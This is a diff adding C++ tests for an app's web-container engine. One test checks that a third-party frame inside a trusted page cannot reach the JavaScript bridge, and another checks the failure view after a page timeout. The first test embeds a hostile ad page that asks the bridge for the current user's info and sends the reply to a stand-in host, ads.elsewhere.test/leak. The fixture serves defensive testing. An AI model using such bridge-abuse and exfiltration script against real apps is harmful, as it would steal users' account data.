@@ -2,6 +2,13 @@
 // on their own host names (the engine reaches them through the sandbox as its proxy).
 #include <gtest/gtest.h>
 
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
+#include <mutex>
+
 #include <nlohmann/json.hpp>
 
 #include "Base/BaseViewController/BaseWebViewController.h"
@@ -14,6 +21,7 @@
 #include "Platform/Foundation/Permissions.h"
 #include "Platform/Testing/Pixels.h"
 #include "Platform/UI/Application.h"
+#include "Platform/UI/Button.h"
 #include "Platform/UI/NavigationController.h"
 #include "Platform/UI/NavigationItem.h"
 #include "Platform/UI/PhotoAlbum.h"
@@ -67,6 +75,8 @@ protected:
         kvr::VNTGlobal::sharedVNTGlobal()->setUserModel(user);
     }
     void TearDown() override {
+        // Back to the sandbox's pages for the next test.
+        if (pages) ui::WebEngine::setProxyURL(pages->proxyURL());
         if (window) window->setRootViewController(nullptr);
         pf::testing::runFor(0.5);
         kvr::VNTGlobal::sharedVNTGlobal()->setUserModel(nullptr);
@@ -202,6 +212,132 @@ TEST_F(WebContainerEngineTest, ThePagesPhotoButtonOpensTheAlbumPickerAndACancelA
     EXPECT_EQ(pageText(web, "document.getElementById('photos').textContent"), "");
     ui::PhotoAlbum::setFolder("");
     pf::Permissions::reset();
+}
+
+// A trusted page holding a frame of another host; both served by the test's own proxy.
+const char* kFramingPage = R"(<!doctype html><html><head><meta charset="utf-8"><title>带广告的活动</title></head>
+<body><h3>活动</h3><iframe name="ad" src="http://ads.elsewhere.test/ad.html"></iframe></body></html>)";
+// The frame asks for the user with a reply that would post it to the frame, and asks for
+// a bar button by navigating itself to a bridge address.
+const char* kFramedAd = R"(<!doctype html><html><body>ad<script>
+function bridge(command) {
+  var bytes = new TextEncoder().encode(JSON.stringify(command)), binary = '';
+  for (var i = 0; i < bytes.length; ++i) binary += String.fromCharCode(bytes[i]);
+  return 'kvrapp://' + btoa(binary);
+}
+window.addEventListener('message', function(e) {
+  new Image().src = 'http://ads.elsewhere.test/leak?u=' + encodeURIComponent(JSON.stringify(e.data));
+});
+var ask = bridge({key: 'getCurrentUserInfo', callback: 'frames.ad.postMessage', callbackPara: {targetOrigin: '*'}});
+try { window.webkit.messageHandlers.KVRJsHandler.postMessage(ask); } catch (e) {}
+setTimeout(function() { location.href = bridge({key: 'nav', callback: 'x', params: {text: '广告'}}); }, 200);
+</script></body></html>)";
+
+class FramedPageProxy {
+public:
+    FramedPageProxy() {
+        server_ = pf::HttpServer::create();
+        server_->get("http://[A-Za-z0-9.-]+/[A-Za-z0-9._-]*", [this](const pf::HttpServerRequest& req,
+                                                                    pf::HttpServerResponse& res) {
+            if (req.path == "http://activity.kivora.test/framed.html") return res.setBody(kFramingPage, "text/html");
+            if (req.path == "http://ads.elsewhere.test/ad.html") return res.setBody(kFramedAd, "text/html");
+            if (req.path == "http://ads.elsewhere.test/leak") {
+                std::lock_guard lock(mutex_);
+                leaks_.push_back(req.param("u"));
+            }
+            res.status = 404;
+            res.setBody("", "text/plain");
+        });
+    }
+    bool start() { return server_->start(); }
+    std::string url() const { return server_->baseUrl(); }
+    std::vector<std::string> leaks() {
+        std::lock_guard lock(mutex_);
+        return leaks_;
+    }
+
+private:
+    std::shared_ptr<pf::HttpServer> server_;
+    std::mutex mutex_;
+    std::vector<std::string> leaks_;
+};
+
+TEST_F(WebContainerEngineTest, AFrameInsideATrustedPageReachesNothingOfTheBridge) {
+    FramedPageProxy proxy;
+    ASSERT_TRUE(proxy.start());
+    ui::WebEngine::setProxyURL(proxy.url());
+    pf::testing::runFor(0.2);
+    auto web = open("http://activity.kivora.test/framed.html");
+    auto view = web->webViewHandler()->myWebView();
+    ASSERT_TRUE(waitFor([&] { return view->title() == "带广告的活动"; }));
+    EXPECT_TRUE(web->webViewHandler()->isBridgeEnabled());
+    pf::testing::runFor(2);
+    // Neither the frame's message nor its navigation did anything: no user went to the
+    // frame's server, no button came on the bar.
+    EXPECT_TRUE(proxy.leaks().empty()) << proxy.leaks().front();
+    EXPECT_TRUE(web->navigationItem()->rightBarButtonItems().empty());
+    // The trusted page itself still reaches the bridge by navigating to a bridge address.
+    run(web, "location.href = 'kvrapp://' + btoa(JSON.stringify({key: 'nav', callback: 'x', params: {text: 'ok'}}))");
+    ASSERT_TRUE(waitFor([&] { return web->navigationItem()->rightBarButtonItems().size() == 1u; }));
+    EXPECT_EQ(view->title(), "带广告的活动");
+    ui::render(*window, pf::testing::outputDirectory() + "/web_container_framed_phone.png");
+}
+
+// Takes connections into its backlog and never answers: as a proxy, every page hangs.
+class SilentProxy {
+public:
+    SilentProxy() {
+        fd_ = ::socket(AF_INET, SOCK_STREAM, 0);
+        sockaddr_in address{};
+        address.sin_family = AF_INET;
+        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        socklen_t length = sizeof address;
+        if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&address), length) != 0 || ::listen(fd_, 16) != 0 ||
+            ::getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length) != 0)
+            return;
+        port_ = ntohs(address.sin_port);
+    }
+    ~SilentProxy() {
+        if (fd_ >= 0) ::close(fd_);
+    }
+    std::string url() const { return port_ ? "http://127.0.0.1:" + std::to_string(port_) : ""; }
+
+private:
+    int fd_ = -1;
+    int port_ = 0;
+};
+
+TEST_F(WebContainerEngineTest, APageWhoseServerNeverAnswersEndsInTheFailureViewAfterItsTimeOut) {
+    SilentProxy silent;
+    ASSERT_FALSE(silent.url().empty());
+    ui::WebEngine::setProxyURL(silent.url());
+    pf::testing::runFor(0.2);
+    pf::testing::VirtualClockScope clock;
+    auto home = ui::ViewController::create();
+    nav = ui::NavigationController::initWithRootViewController(home);
+    window->setRootViewController(nav);
+    auto web = kvr::BaseWebViewController::create();
+    web->setTitle("网页");
+    web->setUrlString(SandboxWebPages::pageURL(SandboxWebPages::kTrustedHost, "activity.html"));
+    nav->pushViewControllerAnimated(web, false);
+    pf::testing::runFor(0.1);
+    ASSERT_TRUE(waitFor([&] { return web->webViewHandler() && web->webViewHandler()->myWebView()->isLoading(); }));
+    // The web screen's 60 s pass with nothing of the page: the failure view and its retry.
+    pf::testing::runFor(59);
+    EXPECT_FALSE(web->webViewHandler()->isShowingFailure());
+    pf::testing::runFor(2);
+    ASSERT_TRUE(waitFor([&] { return web->webViewHandler()->isShowingFailure(); }, 5));
+    EXPECT_FALSE(web->webViewHandler()->myWebView()->isLoading());
+    EXPECT_TRUE(web->webViewHandler()->failureView()->viewWithTag(1));
+    ui::render(*window, pf::testing::outputDirectory() + "/web_container_timed_out_phone.png");
+    // Retry, now that the pages answer: the page loads.
+    ui::WebEngine::setProxyURL(pages->proxyURL());
+    pf::testing::runFor(0.2);
+    auto retry = std::dynamic_pointer_cast<ui::Button>(web->webViewHandler()->failureView()->viewWithTag(1));
+    ASSERT_TRUE(retry);
+    retry->sendActionsForControlEvents(ui::ControlEventTouchUpInside);
+    ASSERT_TRUE(waitFor([&] { return web->webViewHandler()->myWebView()->title() == "暑期活动"; }));
+    EXPECT_FALSE(web->webViewHandler()->isShowingFailure());
 }
 
 }  // namespace
